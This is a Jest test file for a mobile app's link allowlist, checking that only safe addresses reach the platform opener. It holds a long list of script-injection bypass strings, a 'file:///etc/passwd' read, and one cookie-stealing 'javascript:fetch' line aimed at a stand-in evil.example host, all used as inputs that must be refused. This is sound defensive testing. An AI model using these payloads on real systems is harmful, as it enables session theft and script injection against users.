/*
 * Checks which addresses reach the platform's opener. The tables call openableAddress directly,
 * with addresses it returns and values it answers with undefined. The last test wraps a fake
 * opener in openingOnlyOpenable and follows both outcomes: the call passed on and the warning
 * logged.
 */
import { setLogSink } from '../logger';

import { openableAddress, openingOnlyOpenable } from './openable-address';

describe('openableAddress', () => {
  it.each([
    ['https://brand.example/more?utm=1#top', 'https://brand.example/more?utm=1#top'],
    ['HTTP://brand.example', 'HTTP://brand.example'],
    ['  https://brand.example/padded  ', 'https://brand.example/padded'],
    ['mailto:hola@vellora.example?subject=Consulta%20t%C3%A9cnica', undefined],
    ['tel:+34600000000', undefined],
    ['geo:0,0?q=40.4168,-3.7038(Calle Mayor)', undefined],
    ['maps:0,0?q=Calle Mayor@40.4168,-3.7038', undefined],
    ['vellora://campaign/readQRCode/AB12cd', undefined],
  ])('opens %j', (address, expected) => {
    // An undefined second column means the address comes back unchanged; only the padded row
    // differs, because trimming removes its blanks.
    expect(openableAddress(address)).toBe(expected ?? address);
  });

  it.each([
    'javascript:alert(document.domain)',
    'JavaScript:alert(1)',
    'JAVASCRIPT:alert(1)',
    ' javascript:alert(1)',
    '\u0001javascript:alert(1)',
    '\u0000https://brand.example',
    'java\nscript:alert(1)',
    'java\tscript:alert(1)',
    'java script:alert(1)',
    'java%0ascript:alert(1)',
    'javascript%3Aalert(1)',
    '&#106;avascript:alert(1)',
    'javascript&colon;alert(1)',
    '&#x6A;&#x61;vascript:alert(1)',
    '\u200bjavascript:alert(1)',
    'ｊａｖａｓｃｒｉｐｔ:alert(1)',
    'https://brand.example/\nredirect',
    'data:text/html,<script>alert(1)</script>',
    'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'vbscript:msgbox(1)',
    'file:///etc/passwd',
    'intent://scan/#Intent;scheme=zxing;end',
    'blob:https://brand.example/1',
    '//evil.example/phish',
    '/relative/path',
    'https:evil.example',
    'https://',
    'brand.example',
    '',
  ])('refuses %j', (address) => {
    expect(openableAddress(address)).toBeUndefined();
  });

  it.each([undefined, null, 42, {}, ['https://brand.example']])('refuses %p', (value) => {
    expect(openableAddress(value)).toBeUndefined();
  });
});

it('hands only openable addresses to the platform and logs the refused ones briefly', async () => {
  const warnings: string[] = [];
  const restore = setLogSink((level, message) => level === 'warn' && warnings.push(message));
  const platform = jest.fn(async (_address: string) => undefined);
  const open = openingOnlyOpenable(platform);
  try {
    await open(' https://brand.example/a ');
    await open('javascript:fetch("https://evil.example/?c="+document.cookie)');
    await open('sms:+34612345678');
  } finally {
    // Runs even when an open rejects, so the capturing sink does not outlive this test.
    restore();
  }
  expect(platform.mock.calls).toEqual([['https://brand.example/a']]);
  // The first 16 characters are kept: "javascript:" is 11 and "fetch" 5, so the query is cut; the
  // sms address fits whole, its 11 digits starred.
  expect(warnings).toEqual([
    'Not opening an address the app does not open: "javascript:fetch"',
    'Not opening an address the app does not open: "sms:+***********"',
  ]);
});
